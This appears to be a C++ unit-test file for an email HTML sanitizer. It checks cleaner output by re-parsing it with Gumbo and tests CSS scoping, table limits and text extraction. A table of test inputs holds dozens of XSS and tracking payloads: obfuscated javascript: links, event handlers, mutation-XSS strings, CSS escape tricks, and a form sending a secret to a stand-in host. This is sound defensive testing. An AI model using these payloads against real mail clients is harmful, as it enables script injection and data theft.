// The mail HTML cleaner: hostile input in many spellings, checked by parsing
// the result again, not by looking for strings alone.
#include <gtest/gtest.h>
#include <gumbo.h>

#include <algorithm>
#include <string>
#include <vector>

#include "render/html_clean.h"

namespace {

// Folds ASCII A to Z only, whatever the locale, by adding 32 ('A' is 65, 'a' is 97). Bytes of
// UTF-8 sequences lie outside that range and pass unchanged.
std::string lower(std::string s) {
  for (char& c : s)
    if (c >= 'A' && c <= 'Z') c = static_cast<char>(c + 32);
  return s;
}

// Attachments "img1@example" and "logo" are saved; other ids are unknown.
std::optional<std::string> resolve(std::string_view id) {
  // The id is expected bare: without the cid: prefix, percent-encoding or angle brackets. The cid
  // test relies on it, since CID:%3Cimg1@example%3E must end up at this path. The blank in the
  // file name makes the quoting of the written attribute matter.
  if (id == "img1@example") return std::string("attachments/image one.png");
  if (id == "logo") return std::string("attachments/logo.gif");
  // An unknown id has no path to offer; the image then has to lose its src while the tag itself
  // stays, as the cid test expects with a bare <img>.
  return std::nullopt;
}

// Leaves the table limit and the style scope at their defaults. Tests that need either of them
// call tamlo::clean_html themselves.
std::string clean(std::string_view html) { return tamlo::clean_html(html, resolve); }

// Every way the output could still run, load or submit something, found by
// parsing it as a browser would. Gives the first problem or "".
std::string find_hazard(const std::string& html) {
  // The tree keeps pointers into the parsed text, so html has to outlive it. It is freed by hand
  // at the end, which is why problems are gathered in a string and no check returns early.
  GumboOutput* out = gumbo_parse(html.c_str());
  std::string problem;
  // An explicit stack takes the place of recursion, so the nesting depth of the output costs heap
  // and not call stack.
  std::vector<const GumboNode*> stack{out->root};
  // Judges a whole sheet or one style attribute alike. It takes its text by value because the
  // lower-casing must not touch the original, which is quoted in the failure message.
  auto css_ok = [](std::string css) {
    css = lower(css);
    if (css.find("@import") != std::string::npos) return false;
    if (css.find("expression") != std::string::npos) return false;
    // A backslash can spell a keyword so that the plain searches miss it, as u\72l spells url. The
    // one escape expected from the cleaner is \3c and a blank, its form for a < inside a CSS
    // string.
    if (css.find('\\') != std::string::npos && css.find("\\3c ") == std::string::npos) return false;
    // Looks at each url( in turn; p + 4 skips those four characters to reach the argument. It must
    // open with a double quote and then a saved attachment or PNG data, so an unquoted or
    // single-quoted address counts as a problem even if it is local.
    for (std::size_t p = css.find("url("); p != std::string::npos; p = css.find("url(", p + 1)) {
      std::string_view rest = std::string_view(css).substr(p + 4);
      if (!rest.starts_with("\"attachments/") && !rest.starts_with("\"data:image/png")) return false;
    }
    return true;
  };
  // Stops after the first node that has a problem. Children are pushed in order and popped from
  // the back, so that node need not be the first one in document order.
  while (!stack.empty() && problem.empty()) {
    const GumboNode* n = stack.back();
    stack.pop_back();
    // The node's v is a union, so the type has to be known before v.element is read. Text nodes
    // are passed over here; the text of a style element is read through its parent below.
    if (n->type != GUMBO_NODE_ELEMENT) continue;
    const GumboElement& e = n->v.element;
    // Gumbo has no normalized name for a tag it doesn't know. The "?" stands in for it and is
    // itself in the banned list, so a custom tag left in the output is reported.
    const std::string tag = e.tag == GUMBO_TAG_UNKNOWN ? "?" : gumbo_normalized_tagname(e.tag);
    static const std::vector<std::string> banned = {
        "script", "iframe", "frame", "frameset", "object", "embed", "applet", "form", "input", "button",
        "select", "textarea", "meta", "link", "base", "svg", "math", "video", "audio", "source", "template", "?"};
    if (std::find(banned.begin(), banned.end(), tag) != banned.end()) problem = "element " + tag;
    // Catches what the name list doesn't mention: an mtext in the MathML namespace is a problem
    // although only math is listed.
    if (e.tag_namespace != GUMBO_NAMESPACE_HTML) problem = "foreign element " + tag;
    if (tag == "style") {
      // The content of style is raw text to the HTML parser, so character references aren't
      // decoded here and the check sees the same characters a CSS parser would get.
      for (unsigned k = 0; k < e.children.length; ++k) {
        const GumboNode* c = static_cast<const GumboNode*>(e.children.data[k]);
        if (c->type == GUMBO_NODE_TEXT && !css_ok(c->v.text.text)) problem = std::string("style ") + c->v.text.text;
      }
    }
    for (unsigned k = 0; k < e.attributes.length; ++k) {
      const GumboAttribute* a = static_cast<const GumboAttribute*>(e.attributes.data[k]);
      const std::string name = a->name;
      // Gumbo has already decoded character references in the value, so java&#x09;script: is
      // judged with its real tab. The lower-cased copy makes the scheme tests below ignore case.
      const std::string value = lower(a->value);
      if (name.starts_with("on")) problem = "handler " + name;
      if (name == "srcset" || name == "action" || name == "formaction" || name == "poster" || name == "data")
        problem = "attribute " + name;
      if (name == "style" && !css_ok(a->value)) problem = std::string("style attribute ") + a->value;
      // An allow list: anything without one of these two beginnings is a problem, including an
      // unresolved cid: reference, an empty value and an SVG data image.
      if ((name == "src" || name == "background") && !value.starts_with("attachments/") &&
          !value.starts_with("data:image/png"))
        problem = name + "=" + value;
      // Leading blanks aren't trimmed, so "  javascript:" fails simply by matching none of the
      // beginnings. A relative link fails too: in the base case, href="x" must be gone while its
      // text "rel" stays.
      if (name == "href" && !(value.starts_with("http://") || value.starts_with("https://") ||
                              value.starts_with("mailto:") || value.starts_with("#") ||
                              value.starts_with("attachments/")))
        problem = "href=" + value;
    }
    for (unsigned k = 0; k < e.children.length; ++k) stack.push_back(static_cast<const GumboNode*>(e.children.data[k]));
  }
  // gumbo_parse works with the default options, so the same ones must be given here for the memory
  // to go back to the matching allocator.
  gumbo_destroy_output(&kGumboDefaultOptions, out);
  return problem;
}

// The flag turns off only the word search; the parsed check still applies. In
// "<scr<script>ipt>alert(1)</script>x" the first tag is named "scr<script" and ends at the first
// >, so "ipt>alert(1)" is ordinary text and the word alert may remain.
struct Hostile {
  const char* label;
  const char* html;
  const char* kept_text;  // text that must survive ("" for none)
  bool inert_words = false;  // hostile words may stay as harmless text
};

// Remote addresses in a new row should use evil.example or tracker.example, since the word search
// looks for those hosts and not for x.example. The CSS escapes are hexadecimal: \69 is i, so
// @\69mport reads as @import, and \75\72\6c reads as url. In the links, &#106; and &#97; are the
// decimal codes of j and a.
const Hostile kHostile[] = {
    {"script", "<p>a</p><script>alert(1)</script><p>b</p>", "b"},
    {"script upper case with src", "<SCRIPT SRC=http://evil.example/x.js></SCRIPT>hello", "hello"},
    {"script split by a script", "<scr<script>ipt>alert(1)</script>x", "x", true},
    {"script with slash attribute", "<script/xss src=\"http://evil.example/x.js\"></script>ok", "ok"},
    {"script unclosed", "before<script>alert(1)", "before"},
    {"script nested less-than", "<<script>script>alert(1)//<</script>after", "after"},
    {"script in svg", "<svg><script>alert(1)</script><circle r=4 /></svg>text", "text"},
    {"svg onload", "<svg onload=alert(1)>x</svg>y", "y"},
    {"svg use remote", "<svg><use href=\"http://evil.example/s.svg#a\"/></svg>z", "z"},
    {"math mutation", "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>", ""},
    {"noscript title mutation", "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">t</p></noscript>", "t", true},
    {"javascript link", "<a href=\"javascript:alert(1)\">click</a>", "click"},
    {"javascript link mixed case and blanks", "<a href=\"  JaVaScRiPt:alert(1)\">click</a>", "click"},
    {"javascript link with tab reference", "<a href=\"java&#x09;script:alert(1)\">c</a>", "c"},
    {"javascript link with entity letters", "<a href=\"&#106;&#97;vascript:alert(1)\">c</a>", "c"},
    {"javascript link with line break", "<a href=\"java\nscript:alert(1)\">c</a>", "c"},
    {"vbscript link", "<a href=\"vbscript:msgbox(1)\">c</a>", "c"},
    {"data html link", "<a href=\"data:text/html;base64,PHNjcmlwdD4=\">c</a>", "c"},
    {"file link", "<a href=\"file:///etc/passwd\">c</a>", "c"},
    {"onerror", "<img src=x onerror=alert(1)>", ""},
    {"onload on body", "<html><body onload=\"alert(1)\"><p>hi</p></body></html>", "hi"},
    {"handler in capitals", "<div ONMOUSEOVER=\"alert(1)\">d</div>", "d"},
    {"handler after slash", "<p/onclick=alert(1)>p</p>", "p"},
    {"iframe", "<iframe src=\"http://evil.example/\">inside</iframe>out", "out"},
    {"iframe srcdoc", "<iframe srcdoc=\"<script>alert(1)</script>\"></iframe>out", "out"},
    {"frameset", "<frameset><frame src=\"http://evil.example/\"></frameset>", ""},
    {"object and embed", "<object data=\"http://evil.example/x.swf\"></object><embed src=\"http://evil.example/y\">k", "k"},
    {"form", "<form action=\"http://evil.example/steal\"><input name=p value=secret><button>Go</button></form>",
     "Go"},
    {"form control outside a form", "<input form=f formaction=\"http://evil.example/\" type=submit>x", "x"},
    {"meta refresh", "<html><head><meta http-equiv=\"refresh\" content=\"0;url=http://evil.example/\"></head><body>m</body></html>",
     "m"},
    {"meta refresh in body", "<p>m</p><meta http-equiv=refresh content=\"0;url=javascript:alert(1)\">", "m"},
    {"link stylesheet", "<link rel=stylesheet href=\"http://evil.example/s.css\">l", "l"},
    {"base", "<base href=\"http://evil.example/\"><a href=\"x\">rel</a>", "rel"},
    {"remote img", "<img src=\"http://tracker.example/pixel.gif\" alt=pixel>", ""},
    {"protocol-relative img", "<img src=\"//tracker.example/pixel.gif\">", ""},
    {"srcset", "<img src=\"cid:logo\" srcset=\"http://tracker.example/a.png 2x\">", ""},
    {"background attribute", "<table background=\"http://tracker.example/bg.png\"><tr><td>c</td></tr></table>", "c"},
    {"css url in attribute", "<div style=\"background:url(http://tracker.example/a.png) no-repeat\">s</div>", "s"},
    {"css url in sheet", "<style>body{background:url('https://tracker.example/a.png')}</style>s", "s"},
    {"css import url", "<style>@import url(http://evil.example/s.css); p{color:red}</style>s", "s"},
    {"css import string", "<style>@import \"http://evil.example/s.css\";</style>s", "s"},
    {"css import escaped", "<style>@\\69mport 'http://evil.example/s.css';</style>s", "s"},
    {"css url escaped", "<div style=\"background:u\\72l(http://tracker.example/a.png)\">s</div>", "s"},
    {"css url hex escaped", "<div style=\"background:\\75\\72\\6c(http://tracker.example/a.png)\">s</div>", "s"},
    {"css url broken by comment", "<div style=\"background:url/**/(http://tracker.example/a.png)\">s</div>", "s", true},
    {"css image-set", "<div style=\"background-image:image-set('http://tracker.example/a.png' 1x)\">s</div>", "s"},
    {"css expression", "<div style=\"width:expression(alert(1))\">s</div>", "s"},
    {"css javascript url", "<div style=\"background:url(javascript:alert(1))\">s</div>", "s"},
    {"css font-face", "<style>@font-face{font-family:x;src:url(http://evil.example/f.woff)}</style>s", "s"},
    {"style breaking out", "<style>a{content:\"</style><script>alert(1)</script>\"}</style>s", "s"},
    {"video poster", "<video poster=\"http://tracker.example/p.png\"><source src=\"http://x.example/v.mp4\"></video>v",
     "v"},
    {"input image", "<input type=image src=\"http://tracker.example/i.png\">i", "i"},
    {"template", "<template><script>alert(1)</script></template>t", "t"},
    {"svg data image", "<img src=\"data:image/svg+xml,<svg onload=alert(1)>\">", ""},
    {"cid unknown", "<img src=\"cid:nothere\">", ""},
};

TEST(HtmlClean, HostileInputLeavesNothingThatRunsOrLoads) {
  for (const Hostile& h : kHostile) {
    // The checks below are EXPECTs, so one failing row doesn't hide the rest, and this label tells
    // which row a failure belongs to.
    SCOPED_TRACE(h.label);
    const std::string out = clean(h.html);
    EXPECT_EQ(find_hazard(out), "") << out;
    const std::string l = lower(out);
    if (!h.inert_words) {
      // The parsed check covers elements, attributes and sheets only; this search also finds
      // leftovers in text or comments, such as the body of a script whose tags were dropped but
      // whose content was kept.
      for (const char* word : {"alert", "evil.example", "tracker.example", "javascript", "vbscript", "<script"})
        EXPECT_EQ(l.find(word), std::string::npos) << word << " in " << out;
    }
    if (*h.kept_text) {
      // Searched in the output as written and not in the lower-cased copy, so the case of the kept
      // text has to survive as well.
      EXPECT_NE(out.find(h.kept_text), std::string::npos) << out;
    }
    // Cleaning its own output changes nothing: what we write parses back as we meant it.
    // (Resolved attachment paths are not cid: references any more, so they would go.)
    if (out.find("attachments/") == std::string::npos) {
      EXPECT_EQ(clean(out), out);
    }
  }
}

// One reference in each place that may carry it: src, a style attribute, background and href. The
// second image checks that the scheme is matched in any case and that %3C and %3E around the id
// are decoded and removed.
TEST(HtmlClean, CidReferencesPointAtSavedAttachments) {
  const std::string out = clean(
      "<img src=\"cid:img1@example\" alt=one><img src=\"CID:%3Cimg1@example%3E\">"
      "<div style=\"background-image:url(cid:logo)\">x</div><table background=\"cid:logo\"><tr><td>t</td></tr></table>"
      "<a href=\"cid:logo\">logo</a><img src=\"cid:other\">");
  EXPECT_EQ(find_hazard(out), "") << out;
  EXPECT_NE(out.find("<img src=\"attachments/image one.png\" alt=\"one\">"), std::string::npos) << out;
  EXPECT_NE(out.find("<img src=\"attachments/image one.png\">"), std::string::npos) << out;
  // The URL is quoted inside an attribute that is itself double-quoted, so its quotes must come
  // out as &quot;. Plain ones would end the attribute after "url(".
  EXPECT_NE(out.find("url(&quot;attachments/logo.gif&quot;)"), std::string::npos) << out;
  EXPECT_NE(out.find("background=\"attachments/logo.gif\""), std::string::npos) << out;
  EXPECT_NE(out.find("<a href=\"attachments/logo.gif\">"), std::string::npos) << out;
  EXPECT_NE(out.find("<img>"), std::string::npos) << out;  // the unknown one loses its source only
}

TEST(HtmlClean, KeepsWhatTheReaderSees) {
  const std::string out = clean(
      "<html><head><title>T</title><style>p.note { color: #c00; font-weight: bold }</style></head>"
      "<body bgcolor=\"#eeeeee\"><h1>Heading</h1><p class=note>Caf\xC3\xA9 &amp; &lt;tea&gt;</p>"
      "<table border=1 cellpadding=2><tr><td colspan=2 style=\"color: blue\">cell</td></tr></table>"
      "<a href=\"https://example.com/x?a=1&amp;b=2\">web</a> <a href=\"mailto:a@example.com\">mail</a>"
      "<a href=\"#top\">top</a><font face=Arial color=red>f</font><pre>\nline1\n  line2</pre>"
      "<ul><li>one<li>two</ul></body></html>");
  EXPECT_EQ(find_hazard(out), "") << out;
  // Several parts differ from the input on purpose: attribute values gain quotes, open li elements
  // are closed, and the body's bgcolor turns into a style on a div because no body element is
  // written. The newline right after <pre> is gone since an HTML parser ignores it.
  for (const char* part :
       {"<style>p.note { color: #c00; font-weight: bold }</style>", "<div style=\"background-color: #eeeeee\">",
        "<h1>Heading</h1>", "<p class=\"note\">Caf\xC3\xA9 &amp; &lt;tea&gt;</p>", "<table border=\"1\" cellpadding=\"2\">",
        "<td colspan=\"2\" style=\"color: blue\">cell</td>", "<a href=\"https://example.com/x?a=1&amp;b=2\">web</a>",
        "<a href=\"mailto:a@example.com\">mail</a>", "<a href=\"#top\">top</a>",
        "<font face=\"Arial\" color=\"red\">f</font>", "<pre>line1\n  line2</pre>", "<li>one</li><li>two</li>"})
    EXPECT_NE(out.find(part), std::string::npos) << part << "\n" << out;
  EXPECT_EQ(out.find("<title>"), std::string::npos);
  // The title's text must go with its element; left alone between two tags it would show up at the
  // top of the mail.
  EXPECT_EQ(out.find(">T<"), std::string::npos);
  // A second pass must not add another wrapper: bgcolor has become a plain div style by now, and
  // no body attribute is left to convert.
  EXPECT_EQ(clean(out), out);
}

TEST(HtmlClean, UnclosedAndMisnestedTagsComeOutWellFormed) {
  // The </b> arrives while i is still open. HTML parsing closes both and opens i again for what
  // follows, so " italic" stays italic but is no longer bold.
  EXPECT_EQ(clean("<b>bold <i>both</b> italic"), "<b>bold <i>both</i></b><i> italic</i>");
  EXPECT_EQ(clean("<p>one<p>two"), "<p>one</p><p>two</p>");
  EXPECT_EQ(clean("<div><span>open"), "<div><span>open</span></div>");
  EXPECT_EQ(clean("plain text, no tags & more"), "plain text, no tags &amp; more");
  // The parser makes html, head and body even for empty input; none of them may reach the output.
  EXPECT_EQ(clean(""), "");
  // The parser drops one newline after <pre>, leaving a single one as content. The writer has to
  // put an extra one back, or the next parse would swallow the blank line.
  EXPECT_EQ(clean("<pre>\n\nafter a blank line</pre>"), "<pre>\n\nafter a blank line</pre>");
  // An unknown element loses its tags and attributes but not its content.
  EXPECT_EQ(clean("<custom-tag data-x=1>kept text</custom-tag>"), "kept text");
}

// None of the 3000 div elements is closed, so each holds the next and "core" sits at the very
// bottom. Losing levels is fine, losing that text is not.
TEST(HtmlClean, DeepNestingIsFlattenedNotOverflowed) {
  std::string deep;
  for (int i = 0; i < 3000; ++i) deep += "<div>";
  deep += "core";
  const std::string out = clean(deep);
  EXPECT_NE(out.find("core"), std::string::npos);
  std::size_t divs = 0;
  for (std::size_t p = out.find("<div>"); p != std::string::npos; p = out.find("<div>", p + 1)) ++divs;
  // The two bounds leave the exact depth limit open: it may change between 101 and 200 levels
  // without touching this test, but flattening nearly everything would fail.
  EXPECT_LE(divs, 200u);
  EXPECT_GT(divs, 100u);
}

TEST(HtmlClean, TablesNestedTooDeepBecomeBlocks) {
  std::string html;
  // Each round leaves its second cell open, so the next table starts inside it and five tables
  // nest.
  for (int i = 0; i < 5; ++i) html += "<table><tr><td>cell" + std::to_string(i) + "</td><td>";
  // The third argument is the number of table levels to keep. The outer two stay tables, the inner
  // three become blocks, and the text of all five cells must remain.
  const std::string out = tamlo::clean_html(html, resolve, 2);
  std::size_t tables = 0;
  for (std::size_t p = out.find("<table"); p != std::string::npos; p = out.find("<table", p + 1)) ++tables;
  EXPECT_EQ(tables, 2u) << out;
  for (int i = 0; i < 5; ++i) EXPECT_NE(out.find("cell" + std::to_string(i)), std::string::npos) << out;
  EXPECT_EQ(find_hazard(out), "");
  // Without a limit every table stays.
  EXPECT_EQ(clean(html).find("<div>"), std::string::npos);
}

TEST(HtmlClean, SpansAreCappedAsBrowsersCapThem) {
  // Column spans stop at 1000 and row spans at 65534, so rowspan=100000 becomes 65534. The
  // twenty-digit value exceeds a 64-bit integer and still has to give 1000, not a wrapped number.
  // A value that is no number, such as "wide", is passed on as it is.
  struct Case {
    const char* in;
    const char* attribute;
  } cases[] = {
      {"<table><tr><td colspan=100000>x</td></tr></table>", "colspan=\"1000\""},
      {"<table><tr><td colspan=\" 99999999999999999999\">x</td></tr></table>", "colspan=\"1000\""},
      {"<table><tr><td rowspan=100000>x</td></tr></table>", "rowspan=\"65534\""},
      {"<table><colgroup span=5000></colgroup><tr><td>x</td></tr></table>", "span=\"1000\""},
      {"<table><tr><td colspan=3 rowspan=2>x</td></tr></table>", "colspan=\"3\" rowspan=\"2\""},
      {"<table><tr><td colspan=wide>x</td></tr></table>", "colspan=\"wide\""},
  };
  for (const Case& c : cases) EXPECT_NE(clean(c.in).find(c.attribute), std::string::npos) << c.in << "\n" << clean(c.in);
}

TEST(HtmlText, GivesWhatTheReaderReadsLineByLine) {
  // Block borders give one line break however many meet, so the nested div case has no blank
  // lines, while each br counts and two of them leave one. Cells are joined by a tab and rows by a
  // line break. Blanks collapse except in pre, an image gives its alt text or nothing, and an
  // input's value is not text.
  struct Case {
    const char* in;
    const char* out;
  } cases[] = {
      {"<p>one  two\n three</p><p>four</p>", "one two three\nfour"},
      {"<div>a<div>b</div>c</div>", "a\nb\nc"},
      {"line<br>next<br><br>after", "line\nnext\n\nafter"},
      {"<table><tr><td>r1c1</td><td>r1c2</td></tr><tr><th>r2c1</th><td> r2c2 </td></tr></table>",
       "r1c1\tr1c2\nr2c1\tr2c2"},
      {"<ul><li>first<li>second</ul>", "first\nsecond"},
      {"<pre>  keep\n   this</pre>tail", "  keep\n   this\ntail"},
      {"<style>p{color:red}</style><script>alert(1)</script><p>seen</p><iframe>gone</iframe>", "seen"},
      {"<html><head><title>T</title></head><body>A &amp; B &lt;x&gt; caf&eacute;</body></html>", "A & B <x> caf\u00e9"},
      {"see <img src=cid:x alt=\"the logo\"> here <img src=y>", "see the logo here"},
      {"<form><input value=secret><button>Go</button></form>", "Go"},
      {"", ""},
  };
  for (const Case& c : cases) EXPECT_EQ(tamlo::html_text(c.in), c.out) << c.in;
  // Deep nesting is walked without recursion.
  std::string deep;
  // 6000 open elements around one word; unlike the cleaner's output, the text has no depth at
  // which anything may change.
  for (int i = 0; i < 3000; ++i) deep += "<div><span>";
  deep += "bottom";
  EXPECT_EQ(tamlo::html_text(deep), "bottom");
}

TEST(CssClean, KeepsOrdinaryStylesAndNeutralisesLoads) {
  // An @import goes up to its semicolon, and the blank after it stays. A comment becomes one
  // blank, hence three in "a   {". A gradient keeps its other arguments when a url in it turns to
  // none, but image-set goes as a whole. The blank in "\3c b>" ends the escape: b is a hexadecimal
  // digit, and "\3cb" would name another character.
  struct Case {
    const char* in;
    const char* out;
  } cases[] = {
      {"color: red; margin: 0 auto", "color: red; margin: 0 auto"},
      {"background: url(http://x.example/a.png) no-repeat #fff", "background: none no-repeat #fff"},
      {"background: URL( 'cid:logo' )", "background: url(\"attachments/logo.gif\")"},
      {"background: url(data:image/png;base64,iVBORw0K)", "background: url(\"data:image/png;base64,iVBORw0K\")"},
      {"@import url(x.css); p { color: red }", " p { color: red }"},
      {"@media screen { p { color: red } }", "@media screen { p { color: red } }"},
      {"a /* note */ { color: red }", "a   { color: red }"},
      {"p::before { content: \"<b>\" }", "p::before { content: \"\\3c b>\" }"},
      {"width: expression(document.body.clientWidth)", "width: none"},
      {"background: -webkit-image-set(url(a.png) 1x, url(b.png) 2x)", "background: none"},
      {"background: linear-gradient(red, url(http://x.example/a.png))", "background: linear-gradient(red, none)"},
      {"font-family: \"Segoe UI\", sans-serif", "font-family: \"Segoe UI\", sans-serif"},
  };
  for (const Case& c : cases) EXPECT_EQ(tamlo::clean_css(c.in, resolve), c.out) << c.in;
}

}  // namespace

// The mail's style sheets reach only the element the page keeps its body in: every
// selector goes below the scope, a leading html, body or :root becomes it, and
// rules nested in conditional groups are scoped alike.
TEST(CssScope, EverySelectorIsPutBelowTheScope) {
  // Commas split a selector list only outside quotes and parentheses. The name must match whole,
  // so bodyguard is an ordinary element, while BODY.rtl becomes .m.rtl with its class attached.
  // html>body folds into a single .m. The from in keyframes is no selector and stays. A stray }, a
  // block without a selector and a trailing selector without a block are dropped.
  const struct {
    const char* css;
    const char* want;
  } cases[] = {
      {"table{border:3px solid red}", ".m table{border:3px solid red}"},
      {"th, td > p{color:red}", ".m th,.m td > p{color:red}"},
      {"body{color:#222;direction:rtl}", ".m{color:#222;direction:rtl}"},
      {"html body p{margin:0}", ".m p{margin:0}"},
      {"html>body{x:y}", ".m{x:y}"},
      {"BODY.rtl{x:y} :root{--a:b}", ".m.rtl{x:y}.m{--a:b}"},
      {"* {x:y}", ".m *{x:y}"},
      {"bodyguard{x:y}", ".m bodyguard{x:y}"},
      {"a[title=\"a,b{c}\"]{x:y}", ".m a[title=\"a,b{c}\"]{x:y}"},
      {"p:not(.a, .b){x:y}", ".m p:not(.a, .b){x:y}"},
      {"@media screen and (min-width:1px){h1{x:y} body{z:w}}", "@media screen and (min-width:1px){.m h1{x:y}.m{z:w}}"},
      {"@font-face{font-family:F} @keyframes k{from{x:y}}", "@font-face{font-family:F}@keyframes k{from{x:y}}"},
      {"@charset \"utf-8\"; p{x:y}", "@charset \"utf-8\";.m p{x:y}"},
      {"}p{x:y} {lost:1} q", ".m p{x:y}"},
  };
  for (const auto& c : cases) EXPECT_EQ(tamlo::scope_css(c.css, ".m"), c.want) << c.css;
}

// The mail's direction, declared on its body or its document, stays with its
// content; a page's header keeps its own looks because the mail's sheets are scoped.
TEST(HtmlClean, DirectionOfTheMailGoesToItsWrapperAndSheetsAreScoped) {
  // When both elements have a dir, the body's wins and is written in lower case. An invalid one
  // such as "sideways" gives no wrapper at all, and a dir on an element inside the body stays
  // where it is.
  const struct {
    const char* html;
    const char* want;
  } cases[] = {
      {"<html dir=rtl><body><p>x</p></body></html>", "<div dir=\"rtl\"><p>x</p></div>"},
      {"<html dir=ltr><body dir=RTL bgcolor=#eee><p>x</p></body></html>",
       "<div dir=\"rtl\" style=\"background-color: #eee\"><p>x</p></div>"},
      {"<body dir=auto>x</body>", "<div dir=\"auto\">x</div>"},
      {"<body dir=\"sideways\">x</body>", "x"},
      {"<p dir=rtl>x</p>", "<p dir=\"rtl\">x</p>"},
  };
  for (const auto& c : cases) EXPECT_EQ(clean(c.html), c.want) << c.html;
  // The table limit comes before the scope in the argument list, so it has to be given here. One
  // sheet is in the head and one in the body, because both kinds must be scoped.
  const std::string scoped = tamlo::clean_html(
      "<html><head><style>table{border:1px solid red}</style></head><body><style>th{color:red}</style>x</body></html>",
      resolve, 0, ".message-body");
  // Compared as a whole: each sheet keeps its own style element in source order, and without a dir
  // or bgcolor no wrapper div appears.
  EXPECT_EQ(scoped, "<style>.message-body table{border:1px solid red}</style><style>.message-body th{color:red}</style>x");
}
